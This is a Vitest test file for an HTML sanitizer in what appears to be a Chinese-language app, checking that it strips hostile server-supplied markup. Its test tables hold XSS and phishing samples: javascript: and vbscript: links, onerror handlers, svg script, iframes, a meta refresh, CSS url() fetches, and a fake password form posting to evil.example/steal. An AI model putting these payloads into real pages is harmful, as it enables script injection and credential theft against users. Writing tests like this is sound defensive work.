// @ts-nocheck
// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { filterStyle, isKeptImage, isKeptLink, sanitizeHtml } from './richText'

describe('sanitizeHtml: hostile server text', () => {
  it.each([
    ['a full-screen fixed layer', '<div style="position:fixed; inset:0; z-index:9999; background-color:#fff">领取福利</div>', '<div style="background-color: #fff">领取福利</div>'],
    [
      'a fake security-password form posting outside',
      '<form action="https://evil.example/steal" method="post"><p>请输入6位安全密码</p><input name="pw" type="password"><button>确认</button></form><p>正文</p>',
      '<p>正文</p>',
    ],
    ['an injected style sheet', '<style>body{display:none}</style><p>说明</p>', '<p>说明</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['a picture with onerror', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    ['an outside http link', '<a href="http://evil.example/">x</a>', '<a>x</a>'],
    ['a frame, an object and an embed', '<iframe src="https://evil.example"></iframe><object data="x.swf">备用</object><embed src="x.swf"><p>正文</p>', '<p>正文</p>'],
    ['svg with script', '<svg><script>alert(1)</script><circle r="9"/></svg><p>正文</p>', '<p>正文</p>'],
    ['the app\u2019s own classes and ids', '<div class="van-overlay" id="app">x</div>', '<div>x</div>'],
    ['transform and a negative margin lifting a block over others', '<p style="transform:translateY(-300px); margin-top:-300px; color:red">x</p>', '<p style="color: red">x</p>'],
    ['CSS that fetches or escapes', '<p style="background-color:url(https://evil.example/t.png); color:\\72 ed">x</p>', '<p>x</p>'],
    ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
  ])('%s', (_name, input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it('keeps what rich-text editors produce', () => {
    const html =
      '<h2 style="text-align:center">标题</h2>' +
      '<p style="color:#333; font-size:14px; font-weight:bold; line-height:1.8; margin:0 0 10px; padding-left:2em"><b>粗</b><i>斜</i><u>下划线</u><strong>强</strong><em>调</em><span style="background-color:rgb(255, 240, 245)">底色</span><br></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
      '<img src="https://cdn.example/a.jpg" alt="图" style="width:750px; height:auto; position:absolute">' +
      '<a href="https://www.example.com/about">关于</a><a href="/pages/user/help/article?key=privacy">隐私</a>'
    expect(sanitizeHtml(html)).toBe(
      '<h2 style="text-align: center">标题</h2>' +
        '<p style="color: #333; font-size: 14px; font-weight: bold; line-height: 1.8; margin: 0 0 10px; padding-left: 2em"><b>粗</b><i>斜</i><u>下划线</u><strong>强</strong><em>调</em><span style="background-color: rgb(255, 240, 245)">底色</span><br></p>' +
        '<ul><li>一</li></ul><ol><li>二</li></ol>' +
        '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
        '<img src="https://cdn.example/a.jpg" alt="图" style="width: 750px; height: auto">' +
        '<a href="https://www.example.com/about">关于</a><a href="/pages/user/help/article?key=privacy">隐私</a>',
    )
  })

  it.each([null, undefined, '', '   '])('draws nothing for %s', (input) => {
    expect(sanitizeHtml(input)).toBe('')
  })
})

describe('the parts of the filter', () => {
  it.each([
    ['width:100px', false, ''],
    ['width:100px', true, 'width: 100px'],
    ['color: red !important', false, 'color: red'],
    ['POSITION: FIXED; Color: Blue', false, 'color: blue'],
    ['margin: 0 auto', false, 'margin: 0 auto'],
    ['padding: -4px', false, ''],
    ['font-size: calc(100vh)', false, ''],
  ])('style %j (picture: %s) keeps %j', (style, isImage, kept) => {
    expect(filterStyle(style, isImage)).toBe(kept)
  })

  it.each([
    ['/pages/mall/goods?id=1', true],
    ['https://www.example.com/', true],
    ['//evil.example/', false],
    ['http://evil.example/', false],
    [' javascript:alert(1)', false],
    ['tel:10086', false],
  ])('link %j is kept: %s', (href, kept) => expect(isKeptLink(href)).toBe(kept))

  it.each([
    ['https://cdn.example/a.jpg', true],
    ['http://127.0.0.1:8080/uploads/a.jpg', true],
    ['static/images/a.png', true],
    ['/uploads/a.png', true],
    ['//evil.example/a.png', false],
    ['data:image/png;base64,AA', false],
    ['blob:https://x/1', false],
    ['javascript:alert(1)', false],
  ])('picture %j is kept: %s', (src, kept) => expect(isKeptImage(src)).toBe(kept))
})
